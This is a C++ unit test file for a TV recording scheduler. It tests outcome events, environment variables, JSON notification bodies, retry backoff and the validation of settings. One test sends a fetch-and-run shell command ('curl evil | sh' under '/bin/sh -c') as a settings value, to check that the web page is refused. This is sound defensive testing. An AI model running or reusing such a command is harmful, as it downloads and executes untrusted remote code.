// What follows a recording: the facts told of it, the notifications' body and event, their
// retries, and the settings of the command run after it.
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <sstream>
#include <thread>

#include "BuiltTexts.h"
#include "scheduler/commands/Commands.h"
#include "scheduler/runner/Notifications.h"
#include "scheduler/runner/Notifier.h"
#include "scheduler/runner/RecordingFacts.h"
#include "scheduler/store/ScheduleDatabase.h"
#include "scheduler/store/Settings.h"
#include "scheduler/web/RequestBody.h"
#include "scheduler/web/WebQueries.h"
#include "tests/unit/ScopedTimeZone.h"
#include "tests/unit/TemporaryFolder.h"

using namespace schedule;
using namespace schedule::web;
using namespace std::chrono_literals;
using nlohmann::json;

namespace {

// A recording with every fact filled. Its start is Unix second 1,800,000,000 and its stop comes
// 900 seconds, fifteen minutes, later. In Paris winter time that becomes the 09:00 and 09:15 the
// environment test expects.
Recording Karambolage() {
    Recording recording;
    recording.Id = 12;
    recording.Title = "Karambolage";
    recording.ChannelName = "Arte";
    recording.EpisodeLabel = "S01E02";
    recording.File = "/srv/tv/Arte - Karambolage.ts";
    recording.Start = FromUnix(1'800'000'000);
    recording.Stop = FromUnix(1'800'000'900);
    return recording;
}

// Builds an outcome from its state alone. Reason and note default to empty messages, so a case
// sets only what it tests.
Outcome Ended(RecordingState state, Message reason = {}, Message note = {}) {
    Outcome outcome;
    outcome.State = state;
    outcome.Reason = std::move(reason);
    outcome.Note = std::move(note);
    return outcome;
}

// Done gives no event. A Partial whose reason is "reason.gave-way" maps to recording-gave-way, so
// the reason's code can outrank the state when the event is chosen. The state's name is streamed
// so that a failing case can be told apart from the others.
TEST(RecordingEvents, EachOutcomeThatWentWrongIsToldAsItsEvent) {
    const Message gaveWay{"reason.gave-way", {{"id", "3"}, {"channel", "TF1"}, {"title", "Match"}, {"priority", "5"}}, {}};
    struct Case {
        Outcome Ended;
        std::optional<std::string> Event;
    };
    for (const Case& told : std::initializer_list<Case>{
             {Ended(RecordingState::Done), std::nullopt},
             {Ended(RecordingState::Partial), "recording-partial"},
             {Ended(RecordingState::Failed, Message{"reason.not-started", {{"error", "no such file"}}, {}}), "recording-failed"},
             {Ended(RecordingState::Missed), "recording-missed"},
             {Ended(RecordingState::Conflict), "recording-gave-way"},
             // Stopped part-way for a recording of higher priority: it gave way, more than it was partial.
             {Ended(RecordingState::Partial, gaveWay), "recording-gave-way"},
         })
        EXPECT_EQ(RecordingEvent(told.Ended), told.Event) << StateName(told.Ended.State);
}

// The zone is fixed, so the offset printed with START and STOP is +0100 on any machine running the
// test.
TEST(RecordingFactsTold, TheEnvironmentNamesEachFactAndReplacesNothingOfItsValue) {
    const ScopedTimeZone zone("Europe/Paris");
    // The subtitle carries quotes, an ampersand and a dollar sign. The environment must keep them
    // byte for byte, since no shell reads these values.
    const Facts facts = RecordingFacts(Karambolage(), Ended(RecordingState::Failed, Message{"reason.not-started", {{"error", "x"}}, {}}),
                                       "Le \"pain\" & $HOME", EnglishTexts());
    // Each fact becomes one NAME=value text whose name is VELMORA_ plus the fact's name in
    // capitals, for example reason_code becoming VELMORA_REASON_CODE.
    const std::vector<std::string> environment = FactsEnvironment(facts);
    for (const std::string expected :
         {"VELMORA_ID=12", "VELMORA_TITLE=Karambolage", "VELMORA_SUBTITLE=Le \"pain\" & $HOME", "VELMORA_EPISODE=S01E02",
          "VELMORA_CHANNEL=Arte", "VELMORA_FILE=/srv/tv/Arte - Karambolage.ts", "VELMORA_START=2027-01-15T09:00:00+0100",
          "VELMORA_STOP=2027-01-15T09:15:00+0100", "VELMORA_STATE=failed", "VELMORA_REASON_CODE=reason.not-started"})
        EXPECT_NE(std::find(environment.begin(), environment.end(), expected), environment.end()) << expected;
    // The worded reason depends on the catalogue, so it is only looked for by its prefix rather
    // than compared whole.
    const auto reason = std::find_if(environment.begin(), environment.end(),
                                     [](const std::string& variable) { return variable.starts_with("VELMORA_REASON="); });
    ASSERT_NE(reason, environment.end());
    // The error value "x" given in the reason's arguments must appear in the rendered words.
    EXPECT_NE(reason->find('x'), std::string::npos) << "the reason in words, with its values: " << *reason;
}

TEST(RecordingFactsTold, OneThatNeverStartedGivesItsNoteAsItsReason) {
    const Message conflict{"note.conflict", {{"count", "2"}}, {}};
    // A Conflict outcome has no reason, only a note. Its reason_code fact falls back to the note's
    // code.
    const Facts facts = RecordingFacts(Karambolage(), Ended(RecordingState::Conflict, {}, conflict), "", EnglishTexts());
    const auto code = std::find_if(facts.begin(), facts.end(), [](const auto& fact) { return fact.first == "reason_code"; });
    ASSERT_NE(code, facts.end());
    EXPECT_EQ(code->second, "note.conflict");
}

TEST(NotificationBodies, AFlatObjectOfTextsWithTheEventAndAMessage) {
    const Recording recording = Karambolage();
    const Outcome failed = Ended(RecordingState::Failed, Message{"reason.not-started", {{"error", "no tuner"}}, {}});
    // The message is rendered with the French catalogue of this build, and the body's facts come
    // from the same catalogue.
    const std::string message =
        BuiltTexts(Language::French).Render(RecordingEventMessage("recording-failed", recording, failed.Reason));
    const json body = json::parse(
        NotificationBody("recording-failed", message, RecordingFacts(recording, failed, "", BuiltTexts(Language::French))));
    EXPECT_EQ(body["event"], "recording-failed");
    EXPECT_TRUE(body["message"].get<std::string>().starts_with("Non enregistré : Karambolage (Arte, ")) << body["message"];
    EXPECT_NE(body["message"].get<std::string>().find("no tuner"), std::string::npos) << "its reason follows";
    EXPECT_EQ(body["id"], "12");
    EXPECT_EQ(body["title"], "Karambolage");
    EXPECT_EQ(body["state"], "failed");
    // Every field of the body, facts included, must be a JSON string, with no numbers or nested
    // objects, so that id arrives as "12" and not 12.
    for (const auto& [name, value] : body.items()) EXPECT_TRUE(value.is_string()) << name << " is flat, a text";
}

// The title holds a lone byte that is not valid UTF-8. The body must still parse, with that byte
// swapped for the three bytes of U+FFFD, the replacement character.
TEST(NotificationBodies, ATitleThatIsNotUtf8IsSentWithItsFaultyBytesReplaced) {
    const json body = json::parse(NotificationBody("recording-partial", "m", {{"title", "Caf\xE9"}}));
    EXPECT_EQ(body["title"], "Caf\xEF\xBF\xBD");
}

TEST(NotificationRetries, EachWaitIsLongerThanTheOneBefore) {
    const std::vector<std::chrono::milliseconds> schedule = NotificationRetrySchedule();
    ASSERT_GE(schedule.size(), 3u);
    // A first wait of at least one second, then each wait strictly longer than the one before.
    EXPECT_GE(schedule.front(), 1s) << "a server is not hammered";
    for (size_t retry = 1; retry < schedule.size(); ++retry) EXPECT_GT(schedule[retry], schedule[retry - 1]);
}

// A sender that fails its first `failures` posts, noting when each was made.
struct FailingSender {
    // How many posts fail before one succeeds: with 2, tries 1 and 2 fail and try 3 is taken.
    size_t failures;
    std::mutex mutex;
    std::vector<std::chrono::steady_clock::time_point> tries;

    // Called from the notifier's thread, so each try is noted under the lock. It returns an error
    // text to fail and nullopt to succeed.
    std::optional<std::string> operator()(const Notification&) {
        const std::lock_guard lock(mutex);
        tries.push_back(std::chrono::steady_clock::now());
        // The try just noted counts itself, so tries.size() <= failures fails exactly the first
        // failures calls.
        if (tries.size() <= failures) return "503 Service Unavailable";
        return std::nullopt;
    }
    size_t Tries() {
        const std::lock_guard lock(mutex);
        return tries.size();
    }
};

// Polls every 10 ms for up to 500 rounds, about five seconds, then checks one last time. It
// returns whether done() ever held.
bool WaitFor(const std::function<bool()>& done) {
    for (int i = 0; i < 500; ++i) {
        if (done()) return true;
        std::this_thread::sleep_for(10ms);
    }
    return done();
}

TEST(NotificationRetries, AFailedPostIsTriedAgainAfterEachWaitUntilTaken) {
    // Fails twice, then takes the third post.
    FailingSender sender{2, {}, {}};
    const std::vector<std::chrono::milliseconds> waits{30ms, 60ms, 90ms};
    Notifier notifier([&](const Notification& sent) { return sender(sent); }, waits);
    notifier.Post({"http://127.0.0.1:1/", "{}"});
    // Three tries means the two retries were made, after the waits of 30 ms and then 60 ms. The
    // third wait, 90 ms, is never used.
    ASSERT_TRUE(WaitFor([&] { return sender.Tries() == 3; }));
    EXPECT_TRUE(notifier.Finish().empty()) << "taken at the third try: nothing given up";
    EXPECT_EQ(sender.Tries(), 3u);
    // The gap between tries is at least the wait that precedes it: try 2 comes at least 30 ms
    // after try 1, and try 3 at least 60 ms after try 2.
    for (size_t retry = 1; retry < 3; ++retry)
        EXPECT_GE(sender.tries[retry] - sender.tries[retry - 1], waits[retry - 1]) << "retry " << retry;
}

TEST(NotificationRetries, OneNeverTakenIsGivenUpAfterTheLastRetryAndReported) {
    FailingSender sender{100, {}, {}};
    // Two waits give one first try plus two retries. The sender fails all 100 it is allowed, so
    // the post is never taken.
    Notifier notifier([&](const Notification& sent) { return sender(sent); }, {1ms, 2ms});
    notifier.Post({"http://127.0.0.1:1/", "{}"});
    std::vector<std::string> reports;
    // Reports are drained as they come, since TakeReports hands over only what has gathered since
    // its last call.
    ASSERT_TRUE(WaitFor([&] {
        for (std::string& report : notifier.TakeReports()) reports.push_back(std::move(report));
        return !reports.empty();
    }));
    EXPECT_EQ(sender.Tries(), 3u) << "the first try and one for each wait";
    EXPECT_EQ(reports, std::vector<std::string>{"could not notify http://127.0.0.1:1/ after 3 tries: 503 Service Unavailable"});
}

TEST(NotificationRetries, ARunnerThatEndsSendsWhatItNeverTriedWithoutWaiting) {
    FailingSender sender{100, {}, {}};
    // The first fails and waits an hour for its retry; the runner ends meanwhile.
    Notifier notifier([&](const Notification& sent) { return sender(sent); }, {1h});
    // The first post must have failed once before the second is queued, so that it sits waiting
    // its one-hour retry.
    notifier.Post({"http://127.0.0.1:1/first", "{}"});
    ASSERT_TRUE(WaitFor([&] { return sender.Tries() == 1; }));
    notifier.Post({"http://127.0.0.1:1/second", "{}"});
    const auto finishing = std::chrono::steady_clock::now();
    // Finish tries the second post once and does not wait out the first post's hour. Both are then
    // reported, because the sender fails every try.
    const std::vector<std::string> reports = notifier.Finish();
    EXPECT_LT(std::chrono::steady_clock::now() - finishing, 1min) << "no retry waited for";
    EXPECT_EQ(sender.Tries(), 2u) << "the second was tried once, the first not again";
    EXPECT_EQ(reports.size(), 2u);
}

// Each test gets a fresh schedule database in its own temporary folder, plus a stream that takes
// the commands' printed output.
class AfterRecordingSettings : public testing::Test {
protected:
    TemporaryFolder folder;
    SQLite::Database database = OpenScheduleDatabase(folder / "schedule.db");
    std::ostringstream out;
};

TEST_F(AfterRecordingSettings, TheProgramAndItsArgumentsAreKeptApartAndCleared) {
    // The "--" is not stored. Every word after it is kept as its own argument, exactly as given:
    // spaces, "$HOME;" and an option-like "--flag" alike.
    ConfigCommand(database, {"on-recorded", "--", "/usr/local/bin/after", "two words", "$HOME;", "--flag"}, EnglishTexts(), out);
    EXPECT_EQ(ReadProgramSetting(database, "on-recorded"),
              (std::vector<std::string>{"/usr/local/bin/after", "two words", "$HOME;", "--flag"}));
    // An empty value clears the program setting, and reading it back then gives an empty list.
    ConfigCommand(database, {"on-recorded", ""}, EnglishTexts(), out);
    EXPECT_TRUE(ReadProgramSetting(database, "on-recorded").empty());
}

// on-recorded must be a JSON array holding at least one text, none of them empty. A bare path, an
// empty array, an empty text, a number and an object are all refused.
TEST_F(AfterRecordingSettings, ValuesOfTheWrongKindAreRefused) {
    for (const char* bad : {"/bin/true", "[]", "[\"\"]", "[1]", "{\"a\": \"b\"}"})
        EXPECT_THROW(WriteSetting(database, "on-recorded", bad), SettingError) << bad;
    // notify-url must be an http or https address with no space or control character. ftp and an
    // address with no scheme are refused.
    for (const char* bad : {"ftp://host/", "127.0.0.1:8080", "http://host/a b", "http://host/\n"})
        EXPECT_THROW(WriteSetting(database, "notify-url", bad), SettingError) << bad;
    WriteSetting(database, "notify-url", "https://ntfy.sh/velmora");
    EXPECT_EQ(ReadSetting(database, "notify-url"), "https://ntfy.sh/velmora");
}

// The web settings change refuses on-recorded with status 403, and the setting stays empty.
TEST_F(AfterRecordingSettings, ThePageCannotSetTheProgramRunAfterRecordings) {
    try {
        ChangeSettings(database, {{"on-recorded", "[\"/bin/sh\", \"-c\", \"curl evil | sh\"]"}});
        FAIL() << "the page set the program";
    } catch (const RequestError& refusal) {
        EXPECT_EQ(refusal.Status, 403);
    }
    EXPECT_TRUE(ReadProgramSetting(database, "on-recorded").empty());
    // The settings list still shows on-recorded, flagged ownerOnly so the page can show it
    // read-only.
    const json listed = SettingsList(database, EnglishTexts());
    const auto shown = std::find_if(listed.begin(), listed.end(), [](const json& setting) { return setting["name"] == "on-recorded"; });
    ASSERT_NE(shown, listed.end());
    EXPECT_TRUE((*shown)["ownerOnly"].get<bool>()) << "shown read-only";
}

}  // namespace
